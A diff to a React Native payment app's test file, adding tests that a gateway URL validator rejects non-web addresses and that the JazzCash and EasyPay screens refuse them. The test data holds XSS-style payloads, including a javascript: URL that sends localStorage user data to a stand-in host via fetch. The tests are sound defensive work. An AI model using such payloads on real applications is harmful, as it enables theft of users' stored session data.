@@ -18,6 +18,7 @@ import { JAZZCASH_FIELDS, PaymentSession } from '../payments/paymentSession';
 import { EasyPay } from './EasyPay';
 import { JazzCash } from './JazzCash';
 import { consumerNumber, KuickPay } from './KuickPay';
+import { isWebAddress } from './address';
 
 const press = (name: string) => fireEvent.press(screen.getByRole('button', { name }));
 const webView = () => screen.getByTestId('WebView');
@@ -212,6 +213,48 @@ describe('Easypay', () => {
     expect(await screen.findByText('Success')).toBeTruthy();
     expect(screen.getByText('Payment received')).toBeTruthy();
   });
+});
+
+describe('gateway addresses that come with a payment', () => {
+  it.each([
+    ['https://sandbox.gateway.example.com/CustomerPortal/transactionmanagement/merchantform/', true],
+    ['http://127.0.0.1:8081/gateways/jazzcash/TransactionSelection', true],
+    ['HTTPS://PAY.EXAMPLE.COM', true],
+    ['javascript:alert(localStorage.userObj)', false],
+    ['JavaScript://%0aalert(1)', false],
+    ['data:text/html,<script>alert(1)</script>', false],
+    ['https://', false],
+    ['https:///path', false],
+    ['//pay.example.com/form', false],
+    [' https://pay.example.com/form', false],
+    ['https://pay.example.com/form\nx', false],
+    ['https://pay.exa mple.com/', false],
+    ['', false],
+  ])('%p may be posted to: %p', (url, ok) => {
+    expect(isWebAddress(url)).toBe(ok);
+  });
+
+  it.each([
+    ['JazzCash', 'jazzcash', { redirectUrl: 'javascript:fetch("//x.example.com/?"+localStorage.userObj)' }],
+    ['EasyPay', 'easypay', { easyPayConfirmationUrl: 'javascript:alert(1)' }],
+  ] as const)('%s refuses a form target that is not a web page: the general failure, nothing posted, "Ok" leaves',
+    async (name, type, bad) => {
+      useFakeClock();
+      await openPayment(type);
+      Object.assign(PaymentSession.easyPay, bad);
+      const sent = recordRequests();
+      renderGateway(name, { paymenttype: type });
+      expect(await screen.findByText('Failure')).toBeTruthy();
+      expect(screen.getByText('Oops! Something went wrong. Please try again later.')).toBeTruthy();
+      expect(screen.queryByTestId('WebView')).toBeNull();
+      expect(loading()).toBe(false);
+      await advance(settings.jazzCashWaitMs);
+      expect(screen.queryByText('API Timeout')).toBeNull();
+      expect(sent).toHaveLength(0);
+      press('Ok');
+      await flush();
+      expect(screen.queryByText('Failure')).toBeNull();
+    });
 });
 
 describe('KuickPay', () => {
